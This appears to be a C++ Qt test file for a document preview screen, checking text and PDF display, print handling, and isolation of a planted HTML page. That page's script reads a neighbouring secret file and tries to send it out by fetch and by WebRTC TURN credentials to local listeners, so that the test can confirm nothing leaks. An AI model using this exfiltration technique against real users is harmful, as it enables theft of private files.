// The preview offscreen: a text file in a real web engine, a PDF drawn by
// the view itself, a planted page kept from the user's files and the
// network, and the share sheet's "Print" heard only while the preview is
// shown.
#include <QDir>
#include <QHostAddress>
#include <QNetworkDatagram>
#include <QPdfDocument>
#include <QPdfView>
#include <QPrinter>
#include <QTcpServer>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <QWebEngineView>

#include "PreviewFixture.h"
#include "foundation/NotificationCenter.h"
#include "support/TestEnvironment.h"
#include "support/TestFiles.h"
#include "ui/ActivityIndicatorView.h"
#include "ui/PrintInteractionController.h"

namespace {

QString plainText(platform::WebView* webView)
{
    QString text;
    bool done = false;
    webView->engineView()->page()->toPlainText([&](const QString& value) {
        text = value;
        done = true;
    });
    testsupport::waitFor([&] { return done; }, 60000);
    return text;
}

TEST_F(PreviewTest, ShowsATextFileAndAPdf)
{
    const QString text = testfiles::makeFile(
        testsupport::documentsFolder(), QStringLiteral("notes.txt"), "Plain words for the preview.\n");
    PreviewViewController* preview = pushPreview(text);
    EXPECT_EQ(m_failed, 0);
    EXPECT_FALSE(preview->activityIndicatorView()->isAnimating());
    EXPECT_EQ(preview->title(), QStringLiteral("notes.txt"));
    EXPECT_TRUE(plainText(preview->webView()).contains(QStringLiteral("Plain words for the preview.")));

    const QString pdf
        = makePdf(QDir(testsupport::documentsFolder()).filePath(QStringLiteral("pages.pdf")), 2);
    preview = pushPreview(pdf);
    EXPECT_EQ(m_failed, 0);
    EXPECT_FALSE(preview->activityIndicatorView()->isAnimating());
    // Its pages are drawn by the view itself, in place of the engine's page.
    QPdfView* pages = preview->webView()->pdfView();
    ASSERT_TRUE(pages);
    EXPECT_TRUE(pages->isVisible());
    EXPECT_FALSE(preview->webView()->engineView()->isVisible());
    EXPECT_EQ(pages->document()->pageCount(), 2);
    EXPECT_EQ(preview->webView()->url(), QUrl::fromLocalFile(pdf));
}

TEST_F(PreviewTest, APlantedPageReachesNoOtherFileAndNoNetwork)
{
    // A page a guest planted beside a secret file: it reads the secret and
    // sends it to a web server and to TURN servers (UDP and TCP) on this
    // machine. Shown, its own text shows, and neither the page nor any
    // listener gets anything.
    QStringList contacts;
    QTcpServer web;
    QTcpServer turnTcp;
    QUdpSocket turnUdp;
    ASSERT_TRUE(web.listen(QHostAddress::LocalHost));
    ASSERT_TRUE(turnTcp.listen(QHostAddress::LocalHost));
    ASSERT_TRUE(turnUdp.bind(QHostAddress::LocalHost, 0));
    for (QTcpServer* server : {&web, &turnTcp})
        QObject::connect(server, &QTcpServer::newConnection,
            [&contacts, server] { contacts << QStringLiteral("tcp %1").arg(server->serverPort()); });
    QObject::connect(&turnUdp, &QUdpSocket::readyRead, [&] {
        contacts << QStringLiteral("udp");
        turnUdp.receiveDatagram();
    });

    const QString secret = QStringLiteral("s3cret-71c0ffee");
    const QString folder = testsupport::documentsFolder();
    testfiles::makeFile(folder, QStringLiteral("secret.txt"), secret.toUtf8());
    const QString page = QStringLiteral(R"(<!DOCTYPE html>
<html><head><title>Notes</title>
<link rel="stylesheet" href="http://127.0.0.1:%1/style.css">
<link rel="preconnect" href="http://127.0.0.1:%3">
</head><body>
<h1>Quarterly notes</h1>
<pre id="out"></pre>
<iframe src="secret.txt"></iframe>
<img src="http://127.0.0.1:%1/pixel.png">
<script>
var secret = '';
try {
    var request = new XMLHttpRequest();
    request.open('GET', 'secret.txt', false);
    request.send();
    secret = request.responseText.trim();
} catch (e) { }
document.getElementById('out').textContent = secret;
try { fetch('http://127.0.0.1:%1/?' + encodeURIComponent(secret)); } catch (e) { }
try {
    var peer = new RTCPeerConnection({iceServers: [{
        urls: ['turn:127.0.0.1:%2?transport=udp', 'turn:127.0.0.1:%3?transport=tcp'],
        username: secret || 'none', credential: 'x'}]});
    peer.createDataChannel('out');
    peer.createOffer().then(function (offer) { return peer.setLocalDescription(offer); });
} catch (e) { }
</script>
</body></html>
)")
                             .arg(web.serverPort())
                             .arg(turnUdp.localPort())
                             .arg(turnTcp.serverPort());
    const QString path = testfiles::makeFile(folder, QStringLiteral("notes.html"), page.toUtf8());

    PreviewViewController* preview = pushPreview(path);
    EXPECT_EQ(m_failed, 0);
    EXPECT_TRUE(preview->webView()->engineView()->isVisible());
    const QString shown = plainText(preview->webView());
    EXPECT_TRUE(shown.contains(QStringLiteral("Quarterly notes"))) << shown.toStdString();
    EXPECT_FALSE(shown.contains(secret)) << shown.toStdString();
    // What the page tries happens as it loads; a leak shows within moments.
    EXPECT_FALSE(testsupport::waitFor([&] { return !contacts.isEmpty(); }, 5000))
        << contacts.join(QLatin1Char(',')).toStdString();
}

TEST_F(PreviewTest, PrintIsHeardOnlyWhileThePreviewIsShown)
{
    int panels = 0;
    platform::PrintInteractionController::setPanelHook([&](QPrinter&) {
        ++panels;
        return false; // the user closes the panel
    });
    const QString file = testfiles::makeFile(testsupport::documentsFolder(), QStringLiteral("a.txt"), "text");
    pushPreview(file);

    platform::NotificationCenter::defaultCenter().post(QStringLiteral("Print"));
    EXPECT_EQ(panels, 1);

    // Another screen covers the preview.
    m_navigation->pushViewController(new platform::ViewController, false);
    platform::NotificationCenter::defaultCenter().post(QStringLiteral("Print"));
    EXPECT_EQ(panels, 1);

    // Back on screen, it listens again (and loads the file anew).
    const int loads = m_finished + m_failed;
    m_navigation->popViewController(false);
    platform::NotificationCenter::defaultCenter().post(QStringLiteral("Print"));
    EXPECT_EQ(panels, 2);
    EXPECT_TRUE(testsupport::waitFor([&] { return m_finished + m_failed > loads; }, 120000));
}

} // namespace
